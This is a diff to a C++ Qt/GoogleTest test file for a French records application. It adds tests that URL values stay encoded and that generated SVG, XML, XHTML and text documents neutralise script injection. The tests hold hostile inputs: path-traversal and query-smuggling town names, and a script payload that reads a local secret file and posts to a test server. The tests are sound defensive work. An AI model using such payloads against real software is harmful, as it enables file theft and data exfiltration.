@@ -7,6 +7,7 @@
 #include "documents/ControlHTML.h"
 #include "documents/frmHTML.h"
 #include "grid/ControlTableur.h"
+#include "grid/liaison/frmEditTableFils.h"
 #include "platform/grille/GrilleFlex.h"
 #include "platform/navigateur/Navigateur.h"
 #include "recordform/ControlInfo.h"
@@ -23,9 +24,13 @@
 #include <QPushButton>
 #include <QSignalSpy>
 #include <QStandardPaths>
+#include <QTemporaryDir>
+#include <QTest>
+#include <QUrl>
 #include <QWebEngineNavigationRequest>
 #include <QWebEnginePage>
 #include <QWebEngineView>
+#include <functional>
 #include <gtest/gtest.h>
 
 namespace {
@@ -65,6 +70,38 @@ protected:
         if (!c.WebBrowser->Titre().isEmpty() && !c.WebBrowser->Titre().startsWith("qv-fiche")) return true;
         QSignalSpy fin(&c, &ControlHTML::FinAffichagePage);
         return fin.wait(20000);
+    }
+    // The text of the document shown, once it has loaded (read outside the page's own world,
+    // where its scripts would run).
+    static QString TexteAffiche(Navigateur& n) {
+        auto texte = std::make_shared<QString>();
+        (void)QTest::qWaitFor(
+            [&] {
+                auto lu = std::make_shared<bool>(false);
+                n.Vue()->page()->runJavaScript(
+                    "document.readyState=='complete'&&document.documentElement?document.documentElement.textContent:''",
+                    1, [texte, lu](const QVariant& v) {
+                        *texte = v.toString();
+                        *lu = true;
+                    });
+                (void)QTest::qWaitFor([&] { return *lu; }, 2000);
+                return !texte->isEmpty();
+            },
+            20000);
+        return *texte;
+    }
+    // The client's window of "Fiches clients", opened by a double click on its row; action
+    // runs in it, then "Quitter" closes it.
+    static void DansFiche(frmMain& f, const QString& client, const std::function<void(frmEditOnglets&)>& action) {
+        ASSERT_TRUE(EssaiAppli::OuvreTable(f, "FichesClients"));
+        ControlTableur& clients = *f.ControlTableur1;
+        const int r = Ligne(clients, "Nom", client);
+        ASSERT_GT(r, 0) << client.toStdString();
+        EssaiAppli::QuandOnglets([&](frmEditOnglets& w) {
+            action(w);
+            Ecran::Clique(w.Quitter);
+        });
+        Ecran::DoubleCliqueCellule(*clients.FlexGrid, r, clients.G_Table->ListeAttribut.Item("Nom")->indice);
     }
     static int Ligne(ControlTableur& t, const QString& champ, const QString& valeur) {
         for (int r = 1; r < t.FlexGrid->Rows(); ++r)
@@ -146,11 +183,7 @@ TEST_F(PagesFichesDemo, TheClientsButtonsSendEncodedValuesAndNoLogin) {
     QStringList requetes;
     bool page_web = false;
     ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
-                  ASSERT_TRUE(EssaiAppli::OuvreTable(f, "FichesClients"));
-                  ControlTableur& clients = *f.ControlTableur1;
-                  const int r = Ligne(clients, "Nom", "Garage Moreau");
-                  ASSERT_GT(r, 0);
-                  EssaiAppli::QuandOnglets([&](frmEditOnglets& w) {
+                  DansFiche(f, "Garage Moreau", [&](frmEditOnglets& w) {
                       ControlInfo& fiche = *w.ControlInfo;
                       Ecran::Clique(EssaiAppli::BoutonFiche(fiche, "Plan"));
                       QuandModale<frmWeb>(&w, [&](frmWeb& web) {
@@ -162,9 +195,7 @@ TEST_F(PagesFichesDemo, TheClientsButtonsSendEncodedValuesAndNoLogin) {
                           web.reject();
                       });
                       Ecran::Clique(EssaiAppli::BoutonFiche(fiche, "Base"));
-                      Ecran::Clique(w.Quitter);
                   });
-                  Ecran::DoubleCliqueCellule(*clients.FlexGrid, r, clients.G_Table->ListeAttribut.Item("Nom")->indice);
               }),
               0);
     QStringList ouvertes;
@@ -183,6 +214,148 @@ TEST_F(PagesFichesDemo, TheClientsButtonsSendEncodedValuesAndNoLogin) {
     EXPECT_TRUE(requetes[0].startsWith("GET /base.php?SERVEUR_SQL=127.0.0.1%3A3307&BASE_SQL=demo&nom=Garage%20Moreau&HR="))
         << requetes[0].toStdString();
     for (const char* secret : {"LOGIN", "PASSWORD", "secret9"}) EXPECT_FALSE(requetes[0].contains(secret)) << secret;
+    EXPECT_TRUE(Repondeur().appels.isEmpty()) << Repondeur().Textes().join('|').toStdString();
+}
+
+// A client's button whose address takes the town in its path and in its query: whatever the
+// town holds ("?", "#", "&", "%", "/.."), it stays one path segment and one query value, and
+// the rest of the address, the database's server and base with it, is the button's own.
+TEST_F(PagesFichesDemo, AValueInTheAddressStaysInItsPlace) {
+    Remplace("BD2.bd2", "INTERNET|https://www.openstreetmap.org/search?query=[Ville]|OUI\r\n",
+             "INTERNET|https://www.openstreetmap.org/search?query=[Ville]|OUI\r\nBOUTON\tA_LA_SUITE\tFiche\tINTERNET|" +
+                 temoin.Adresse() + "fiche/[Ville]/voir.php?_PARAMS_BD_INTRANET&ville=[Ville]|NON\r\n");
+    const struct {
+        QString client, avant, ville, code;
+    } cas[] = {
+        {"Boulangerie Lemaire", "12 rue des Lilas\t69003\tLyon\t", "x?a=b&query=evil#frag", "x%3Fa%3Db%26query%3Devil%23frag"},
+        {"Garage Moreau", QString::fromUtf8("5 avenue Jean Jaurès\t38000\tGrenoble\t"), "100% /../admin",
+         "100%25%20%2F..%2Fadmin"},
+        {"Cabinet Dufresne", "28 place Bellecour\t69002\tLyon\t", "a&b=c#d", "a%26b%3Dc%23d"},
+        {QString::fromUtf8("Hôtel du Lac"), QString::fromUtf8("3 quai du Rhône\t74000\tAnnecy\t"),
+         QString::fromUtf8("Saint-Étienne/2"), "Saint-%C3%89tienne%2F2"},
+    };
+    for (const auto& c : cas) Remplace("Donnees/Clients.txt", c.avant, c.avant.section('\t', 0, 1) + '\t' + c.ville + '\t');
+    QStringList requetes;
+    ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
+                  for (const auto& c : cas)
+                      DansFiche(f, c.client, [&](frmEditOnglets& w) {
+                          QuandModale<frmWeb>(&w, [&](frmWeb& web) {
+                              QElapsedTimer t;
+                              t.start();
+                              const qsizetype avant = requetes.size();
+                              while (requetes.size() == avant && t.elapsed() < 20000)
+                                  requetes = temoin.Requetes().filter("/fiche/");
+                              web.reject();
+                          });
+                          Ecran::Clique(EssaiAppli::BoutonFiche(*w.ControlInfo, "Fiche"));
+                      });
+              }),
+              0);
+    ASSERT_EQ(requetes.size(), std::size(cas)) << requetes.join('\n').toStdString();
+    for (qsizetype i = 0; i < requetes.size(); ++i)
+        EXPECT_TRUE(requetes[i].startsWith("GET /fiche/" + cas[i].code + "/voir.php?SERVEUR_SQL=127.0.0.1%3A3307&BASE_SQL=demo&ville=" +
+                                           cas[i].code + "&HR="))
+            << cas[i].ville.toStdString() << "\n" << requetes[i].toStdString();
+    EXPECT_TRUE(Repondeur().appels.isEmpty()) << Repondeur().Textes().join('|').toStdString();
+}
+
+// Documents of other kinds made by a client's button from a template (GENE_FICHIER), a value
+// of the client a script that would read a local file and call a server: the value is text of
+// the document's kind, and the document shows as a record page, where nothing runs, nothing is
+// read beyond the application folder and the server hears nothing.
+TEST_F(PagesFichesDemo, DocumentsOfEveryKindMadeFromARecordRunNothingAndReachNothing) {
+    QTemporaryDir ailleurs;
+    const QString secret = ailleurs.path() + "/secret.txt";
+    {
+        QFile f(secret);
+        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+        f.write("SECRET-LOCAL");
+    }
+    const QString script = "<script>document.title='PWNED';try{var x=new XMLHttpRequest();x.open('GET','" +
+                           QUrl::fromLocalFile(secret).toString() +
+                           "',false);x.send();document.title=x.responseText;}catch(e){}fetch('" + temoin.Adresse() +
+                           "fuite',{method:'POST',mode:'no-cors'});</script>";
+    // Each kind takes its value from a hidden field of its own, closing the element it stands in.
+    struct Cas {
+        QString extension, champ, modele, valeur, ecrit;
+    };
+    const Cas cas[] = {
+        {".SVG", "VSvg", "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"600\" height=\"80\"><title>Fiche</title>"
+                            "<text x=\"10\" y=\"40\">_VALEUR</text></svg>", "</text>" + script + "<text>", "&lt;/text&gt;&lt;script&gt;"},
+        {".XML", "VXml", "<?xml version=\"1.0\"?><fiche><nom>_VALEUR</nom></fiche>",
+         "</nom><script xmlns=\"http://www.w3.org/1999/xhtml\">" + script.mid(8) + "<nom>", "&lt;/nom&gt;&lt;script "},
+        {".XHTML", "VXhtml", "<html xmlns=\"http://www.w3.org/1999/xhtml\"><head><title>Fiche</title></head><body>"
+                            "<p>_VALEUR</p></body></html>", "</p>" + script + "<p>", "&lt;/p&gt;&lt;script&gt;"},
+        {".TXT", "VTxt", "Client : _VALEUR", "</text>" + script, "</text><script>"},
+    };
+    QString boutons, champs, entete, valeurs;
+    for (const Cas& c : cas) {
+        appli.Ecrit("Donnees/Documents/D0000352" + c.extension.toLower(), c.modele.toUtf8());
+        boutons += "BOUTON\tA_LA_SUITE\tDocument " + c.extension.mid(1) + "\tGENE_FICHIER:Modeles;Document;" + c.extension +
+                   ":" + c.champ + ">_VALEUR:DEFAUT\\Fiche\r\n";
+        champs += "ATTRIBUT\t" + c.champ + "\t" + c.champ + "\tCHAINE\t300\r\nVISIBLE\tNON\r\n";
+        entete += "\t" + c.champ;
+        valeurs += "\t" + c.valeur;
+    }
+    Remplace("BD2.bd2", "INTERNET|https://www.openstreetmap.org/search?query=[Ville]|OUI\r\n",
+             "INTERNET|https://www.openstreetmap.org/search?query=[Ville]|OUI\r\n" + boutons);
+    Remplace("BD2.bd2", "FAIRE_APRES_CREATION\tCOPIE_DOSSIER:Modeles", champs + "FAIRE_APRES_CREATION\tCOPIE_DOSSIER:Modeles");
+    Remplace("Donnees/Clients.txt", "\tFactures\r\n", "\tFactures" + entete + "\r\n");
+    Remplace("Donnees/Clients.txt", "\t04 76 45 67 90\t65280\t\t\r\n", "\t04 76 45 67 90\t65280\t\t" + valeurs + "\r\n");
+    struct Vu {
+        bool fiche = false;
+        QString titre, texte;
+    };
+    QList<Vu> vus;
+    QStringList recues{"-"};
+    ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
+                  DansFiche(f, "Garage Moreau", [&](frmEditOnglets& w) {
+                      ControlInfo& fiche = *w.ControlInfo;
+                      for (const Cas& c : cas) {
+                          QuandModale<frmEditTableFils>(&w, [](frmEditTableFils& choix) {
+                              GrilleFlex& g = *choix.Tableur->FlexGrid;
+                              for (int l = 1; l < g.Rows(); ++l)
+                                  for (int k = 0; k < g.Cols(); ++k)
+                                      if (g.TextMatrix(l, k) == "0000352") {
+                                          Ecran::CliqueCellule(g, l, EssaiAppli::PremiereColonneVisible(g));
+                                          Ecran::Clique(choix.Valider);
+                                          return;
+                                      }
+                              ADD_FAILURE() << "pas de modèle 0000352";
+                              Ecran::Clique(choix.Quitter);
+                          });
+                          QuandModale<frmHTML>(&w, [&](frmHTML& h) {
+                              Navigateur& n = *h.Page->WebBrowser;
+                              Vu vu;
+                              vu.fiche = n.EstModeFiche();
+                              vu.texte = TexteAffiche(n);
+                              // Time for a script to do what it would.
+                              QTest::qWait(1000);
+                              vu.titre = n.Titre();
+                              vus << vu;
+                              h.close();
+                          });
+                          QPushButton* b = EssaiAppli::BoutonFiche(fiche, "Document " + c.extension.mid(1));
+                          ASSERT_TRUE(b) << c.extension.toStdString();
+                          Ecran::Clique(b);
+                      }
+                  });
+                  recues = RequetesPuisTemoin();
+              }),
+              0);
+    ASSERT_EQ(vus.size(), std::size(cas)) << Repondeur().Textes().join('|').toStdString();
+    for (qsizetype i = 0; i < vus.size(); ++i) {
+        const Cas& c = cas[i];
+        const QString ecrit = Lit("DEFAUT\\Fiche" + c.extension.toLower());
+        EXPECT_TRUE(ecrit.contains(c.ecrit)) << c.extension.toStdString() << "\n" << ecrit.toStdString();
+        EXPECT_TRUE(vus[i].fiche) << c.extension.toStdString();
+        // The value shows as the text it is; no script of it ran.
+        EXPECT_TRUE(vus[i].texte.contains("document.title='PWNED'")) << c.extension.toStdString() << "\n"
+                                                                     << vus[i].texte.toStdString();
+        EXPECT_NE(vus[i].titre, "PWNED") << c.extension.toStdString();
+        EXPECT_FALSE(vus[i].titre.contains("SECRET") || vus[i].texte.contains("SECRET")) << c.extension.toStdString();
+    }
+    EXPECT_TRUE(recues.isEmpty()) << recues.join(' ').toStdString();
     EXPECT_TRUE(Repondeur().appels.isEmpty()) << Repondeur().Textes().join('|').toStdString();
 }
 
